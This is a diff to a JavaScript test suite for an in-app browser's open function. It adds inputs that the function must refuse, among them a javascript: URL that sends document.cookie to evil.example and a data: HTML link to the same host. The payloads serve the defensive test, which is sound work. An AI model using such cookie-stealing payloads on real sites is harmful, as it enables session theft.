@@ -54,7 +54,16 @@ describe('InAppBrowser.open', () => {
     expect(system.openURL).not.toHaveBeenCalled();
   });
 
-  it.each(['javascript:alert(document.cookie)', 'mailto:help@example.com', 'file:///data/db', 'intent://x'])(
+  it.each([
+    'javascript:alert(document.cookie)',
+    'mailto:help@example.com',
+    'file:///data/db',
+    'intent://x',
+    // Non-web addresses that hold a web address further on.
+    'javascript:location="https://evil.example/?c="+document.cookie',
+    'qxapp://signin?redirect=https://id.example.com/authorize',
+    'data:text/html,<a href="http://evil.example">go</a>',
+  ])(
     'opens nothing for %s and logs only its scheme',
     async (url) => {
       const warn = vi.spyOn(console, 'warn').mockImplementation(() => {});
